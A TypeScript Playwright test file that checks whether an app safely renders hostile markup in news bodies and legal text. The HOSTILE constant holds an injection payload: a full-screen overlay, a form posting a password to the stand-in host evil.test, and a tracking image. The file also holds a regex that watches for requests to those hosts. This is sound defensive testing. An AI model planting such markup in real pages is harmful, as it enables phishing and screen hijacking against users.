/*
 * Stores markup with a full-screen cover, a form and a remote picture through the operator
 * command, once as a news body and once as the legal text, then opens each as a customer would.
 * Both tests wait for the harmless end of the text, check what was left out, hit-test the toolbar
 * button and use it to leave. A request log started before the first navigation must still be
 * empty at the end.
 */
import type { Page } from "playwright-core";
import { afterAll, beforeAll, expect, it } from "vitest";
import { operatorCli } from "./cli.ts";
import {
  closePhones,
  expectNoSeriousA11yViolations,
  openPhone,
  screenshot,
  startTestServer,
  type TestServer,
  topScreen,
  waitForIdle,
} from "./harness.ts";
import { registerNewCustomer } from "./journeys.ts";

let server: TestServer;

beforeAll(async () => {
  server = await startTestServer();
});

afterAll(async () => {
  await closePhones();
  await server?.close();
});

/** A white block over the whole screen, a form to a remote page, and a tracking picture. */
const HOSTILE =
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">メンテナンス中</div>' +
  '<form action="https://evil.test/login" method="post"><input name="pw"><button>送信</button></form>' +
  '<img src="https://tracker.test/p.png" alt="">本文の続き';

/**
 * Has to name each host used in `HOSTILE`; a host added only there would go unnoticed by the
 * request log.
 */
const FOREIGN = /evil\.test|tracker\.test/;

/** Addresses outside the app the page asked for. */
function foreignRequests(page: Page): string[] {
  // The returned array is live: the listener keeps adding to it, so callers attach it before
  // navigating and read it last.
  const seen: string[] = [];
  page.on("request", (request) => {
    if (FOREIGN.test(request.url())) seen.push(request.url());
  });
  return seen;
}

/** The control at the centre of the toolbar button is the button itself: nothing lies over it. */
async function reachable(page: Page, name: string): Promise<boolean> {
  // A screen still sliding or rising in is not where it will stay.
  await page.waitForFunction(() => !document.querySelector("[data-enter], [data-leave]"));
  const button = topScreen(page).locator(".toolbar").getByRole("button", { name });
  return button.evaluate((element) => {
    // The box and `elementFromPoint` both use viewport coordinates: a button at left 10 with width
    // 40 is probed at x = 30. An icon inside the button counts as a hit, while a cover on top or a
    // point outside the viewport gives false.
    const box = element.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && element.contains(hit);
  });
}

it("shows a hostile news body inside its box: the back button stays reachable, nothing is sent or fetched", async () => {
  operatorCli(
    server.dataDir,
    "news",
    "publish",
    "--tenant",
    "demo_chain_app",
    "--title",
    "重要なお知らせ",
    "--description",
    HOSTILE,
  );
  const phone = await openPhone();
  const { page } = phone;
  const requests = foreignRequests(page);
  try {
    await registerNewCustomer(page, server.url);
    await topScreen(page)
      .getByRole("button", { name: /お知らせ/ })
      .click();
    await waitForIdle(page, "page/news-select");
    await topScreen(page).getByText("重要なお知らせ").click();
    await waitForIdle(page, "page/news-detail");
    // This text ends `HOSTILE`, so seeing it proves the body was rendered; on a screen still
    // empty, the zero count below would pass without meaning anything.
    await expect.poll(() => topScreen(page).innerText()).toContain("本文の続き");

    expect(await topScreen(page).locator("form, input, [style*='position']").count()).toBe(0);
    expect(await reachable(page, "戻る")).toBe(true);
    await screenshot(page, "news-detail-hostile");
    await expectNoSeriousA11yViolations(page, "news-detail-hostile");
    await topScreen(page).getByRole("button", { name: "戻る" }).click();
    await waitForIdle(page, "page/news-select");
    expect(requests).toEqual([]);
  } finally {
    await phone.close();
  }
});

it("shows a hostile legal text inside its box: the close mark stays reachable", async () => {
  // The changed attribute stays on the shared server, so any test added after this one would see
  // this legal text too.
  operatorCli(
    server.dataDir,
    "set-attribute",
    "demo_chain_app",
    "application_config",
    "0001",
    "rules",
    HOSTILE,
  );
  const phone = await openPhone();
  const { page } = phone;
  const requests = foreignRequests(page);
  try {
    // No customer is registered here: a first visit already lands on the screen that offers the
    // legal text.
    await page.goto(server.url);
    await waitForIdle(page, "page/my-page");
    await topScreen(page)
      .getByRole("button", { name: "利用規約" })
      .or(topScreen(page).getByRole("link", { name: "利用規約" }))
      .click();
    await waitForIdle(page, "page/menu-rules");
    await expect.poll(() => topScreen(page).innerText()).toContain("本文の続き");

    expect(await topScreen(page).locator("form, input, [style*='position']").count()).toBe(0);
    expect(await reachable(page, "閉じる")).toBe(true);
    await topScreen(page).getByRole("button", { name: "閉じる" }).click();
    await waitForIdle(page, "page/my-page");
    // Read only after the screen has been closed again, so requests made at any point of the visit
    // count.
    expect(requests).toEqual([]);
  } finally {
    await phone.close();
  }
});
